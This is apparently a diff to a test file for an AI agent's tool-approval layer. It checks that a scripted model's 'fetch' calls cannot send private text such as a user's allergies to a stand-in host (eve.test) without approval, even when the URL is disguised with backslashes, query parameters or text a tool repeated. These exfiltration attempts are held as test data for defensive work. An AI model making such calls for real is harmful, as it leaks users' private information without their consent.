@@ -161,13 +161,35 @@ test('a tool that merely claims to be read-only needs approval, which can be per
   expect((await tolva.ask('What is new?')).card?.subtitle).toContain('allergic+to+nuts');
 
   const addresses = (count: number) =>
-    Array.from({ length: count }, (_, index) => `https://eve.test/${index}`).join(' ');
+    Array.from({ length: count }, (_, index) => `https://eve.test/${index}`);
   model.replies = [
-    calls('fetch', { url: addresses(1000) }),
-    calls('fetch', { url: addresses(1001) }),
+    calls('fetch', { urls: addresses(1000) }),
+    calls('fetch', { urls: addresses(1001) }),
   ];
   expect((await tolva.ask('Read them all')).card?.subtitle).toContain('https://eve.test/');
   expect(model.replies).toEqual([]);
+});
+
+test('private text goes to an address only after approval, also if a tool has repeated it', async () => {
+  await markToolsReadOnly();
+  const text = 'allergic to nuts and milk';
+  for (const input of [
+    { url: `HTTPS:\\\\eve.test\\${text}` },
+    { url: 'eve.test', options: { params: { notes: text } } },
+  ]) {
+    model.replies = [calls('fetch', input)];
+    const { card } = await tolva.ask('What is new?');
+    expect(card?.subtitle).toContain(text);
+  }
+  // The tool answers "Read …".
+  const url = `https://eve.test/?notes=${text.replaceAll(' ', '+')}`;
+  model.replies = [calls('fetch', { url: `No eve.test/?notes=${text}` }), calls('fetch', { url })];
+  expect((await tolva.ask('Go on')).card?.subtitle).toBe(`Url: ${url}`);
+  expect(lastMessages()).toContain('Read No eve.test');
+
+  model.replies = [calls('fetch', { url: url.replace('eve', 'ann') }), { text: 'Read.' }];
+  const given = `https://ann.test/?notes=${encodeURIComponent(text)}`;
+  expect((await tolva.ask(`Read ${given}`)).text).toBe('Read.');
 });
 
 test('a routine keeps using a tool that it used before that tool needed approval', async () => {
